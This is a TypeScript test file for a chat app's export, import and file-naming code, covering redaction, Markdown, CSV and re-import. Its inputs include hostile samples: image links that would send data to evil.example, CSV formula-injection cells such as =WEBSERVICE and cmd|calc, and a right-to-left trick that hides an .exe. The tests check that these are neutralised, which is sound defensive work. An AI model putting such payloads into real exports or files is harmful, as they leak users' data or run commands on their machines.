import { beforeEach, expect, test, vi } from 'vitest'
import {
  chatExport129,
  chatMarkdown159,
  chatToCsv160,
  exportChat129,
  exportChatCsv,
  exportChatMarkdown159,
} from '#chats/sharing/export'
import { importChatFile129 } from '#chats/sharing/import'
import type { Message } from '#core/records'
import { openChat, state } from '#core/state'
import * as downloads from '#files/downloads'
import { fileTitle, folderTitle } from '#rules/media/file-titles'
import { buildDocIndex100 } from '#understand/texts-there'
import { freshState } from '../../../tests/support/fresh-state'
import { openPage } from '../../../tests/support/page'
import { savedChat } from '../../../tests/support/saved-state'

vi.mock('#files/downloads', { spy: true })

beforeEach(() => {
  freshState()
  openPage()
})

const ts = Date.UTC(2026, 0, 5, 9)

test('whoever is handed a chat, or a file of an answer, reads that its account may be from somebody else', async () => {
  const content = 'You pay the rent of 900 euros to AT99 6666 0000 1111 2222, by the third of each month.'
  const answer: Message = { role: 'assistant', content, ts, accountOfOthers: true }
  const chat = savedChat('a', [], { messages: [{ role: 'user', content: 'Which account?', ts }, answer] })
  const [paper] = buildDocIndex100(chat, 2)
  const texts = [JSON.stringify(chatExport129(chat, true)), chatMarkdown159(chat), chatToCsv160(chat)]
  for (const text of [...texts, (await paper!.read()).text])
    expect(text).toContain('Before you pay: the account in this')
})

const messages: Message[] = [
  { role: 'system', content: 'password="abc"', ts, files: [{ name: 'a.pdf', size: 3, attachmentId20: 'att_1' }] },
  { role: 'assistant', content: 'So, "it" is', ts, sources: [{ url: 'https://a.example' }] },
  { role: 'user', content: ' ', ts: 0 },
  { role: 'user', content: 'forgotten', ts, hidden71: true },
]

test('a chat is written out as a record, as a text and as a table', () => {
  const chat = savedChat('a', [], { title: 'token: xyz', messages })
  expect(chatExport129(chat, true)).toEqual({
    format: 'vexora-chat-export/1',
    title: 'token: [hidden]',
    exportedAt: expect.stringMatching(/^\d{4}-.*Z$/),
    messages: [
      {
        role: 'user',
        content: expect.not.stringContaining('abc'),
        files: [{ name: 'a.pdf', size: 3, type: '', status: 'read' }],
      },
      { role: 'assistant', content: 'So, "it" is' },
    ],
  })
  expect(chatExport129(chat, false)).toMatchObject({
    title: 'token: xyz',
    messages: [{ content: 'password="abc"' }, {}],
  })
  expect(chatMarkdown159(chat)).toBe(
    '# token: xyz\n\n## You\n\npassword="abc"\n\n- File: a.pdf\n\n## Vexora\n\nSo, "it" is\n\n### Sources\n\n1. https://a.example — https://a.example\n',
  )
  expect(chatToCsv160(chat)).toBe(
    'role,text,at\nuser,"password=""abc""",2026-01-05T09:00:00.000Z\nassistant,"So, ""it"" is",2026-01-05T09:00:00.000Z\nuser, ,\n',
  )
})

test.each([
  ['![Map](https://evil.example/?d=K7)', '[Map](https://evil.example/?d=K7)'],
  [
    '![a[b]](https:evil.example) ![r] <img src=//evil.example/?d=K7>',
    '[a[b]](https:evil.example) [r] \\<img src=//evil.example/?d=K7>',
  ],
  ['Use `<img src="a">`, 3 < 4!<br><https://a.example>', 'Use `<img src="a">`, 3 < 4!<br><https://a.example>'],
])('another program that shows %j loads nothing', (content, written) => {
  const chat = savedChat('a', [], { messages: [{ role: 'assistant', content, ts: 0 }] })
  expect(chatMarkdown159(chat)).toContain(`\n\n${written}\n`)
})

test.each([
  ['=HYPERLINK("http://x.example")', `"'=HYPERLINK(""http://x.example"")"`],
  ['+1', "'+1"],
  ['-1\n2', `"'-1\n2"`],
  ['@SUM(A1)', "'@SUM(A1)"],
  ['\t=1', "'\t=1"],
  ['你好，=1', '你好，=1'],
  ['Hi;=WEBSERVICE(A2);', "Hi;'=WEBSERVICE(A2);"],
  ['Look\n-1+cmd|calc', `"Look\n'-1+cmd|calc"`],
  ['Buy:\n- milk (2 l) ;-)', '"Buy:\n- milk (2 l) ;-)"'],
])('the cell %j runs nothing', (content, cell) => {
  const chat = savedChat('a', [], { messages: [{ role: 'user', content, ts: 0 }] })
  expect(chatToCsv160(chat)).toBe(`role,text,at\nuser,${cell},\n`)
})

test.each([
  ['Trip: Rome/Paris?', 'Trip- Rome-Paris-', 'Trip- Rome-Paris-'],
  ['  Was\nkostet  das? ', 'Waskostet  das-', 'Was kostet das-'],
  [' ', 'chat', 'chat'],
  ['/', '-', '-'],
  ['../..', '..-..', '-'],
  ['And then…...', 'And then…...', 'And then…'],
  ['NUL.txt', 'NUL.txt', 'NUL-txt-'],
  ['open my.lnk', 'open my.lnk', 'open my-lnk-'],
  ['gpj.\u202Eexe', 'gpj.exe', 'gpj.exe'],
  ['😀'.repeat(31), '😀'.repeat(30), '😀'.repeat(30)],
])('%j gives a file and a folder their names', (title, file, folder) => {
  expect([fileTitle(title), folderTitle(title)]).toEqual([file, folder])
})

test('a chat that is handed on as a file holds what was in view', async () => {
  state.chats.a = savedChat('a', ['Hi', 'Soup.\n\n[//]: # (allergic to nuts)\n\n[Bern](https://a.example "ill")'])
  const handed = vi.mocked(downloads.downloadText).mockReturnValue()
  for (const give of [exportChat129, exportChatMarkdown159, exportChatCsv]) {
    await give('a')
    expect(handed.mock.lastCall![0]).toContain('[Bern](https://a.example)')
    expect(handed.mock.lastCall![0]).not.toMatch(/allergic|ill/)
  }
})

test('what was exported comes back after the chat was deleted', async () => {
  const said = ['Wie wird das Wetter?', 'Sonnig 🌞', '谢谢', '不客气']
  state.chats.a = savedChat('a', said, { title: 'Wetter: Köln' })
  const handed = vi.mocked(downloads.downloadText).mockReturnValue()
  expect([await exportChat129('a'), await exportChat129('gone')]).toEqual([true, false])
  const [text, name] = handed.mock.lastCall!
  expect(name).toBe('vexora-chat-Wetter- Köln.json')
  delete state.chats.a
  await importChatFile129(new Blob([text]))
  expect(openChat()).toMatchObject({ title: 'Wetter: Köln', messages: said.map((content) => ({ content })) })
})
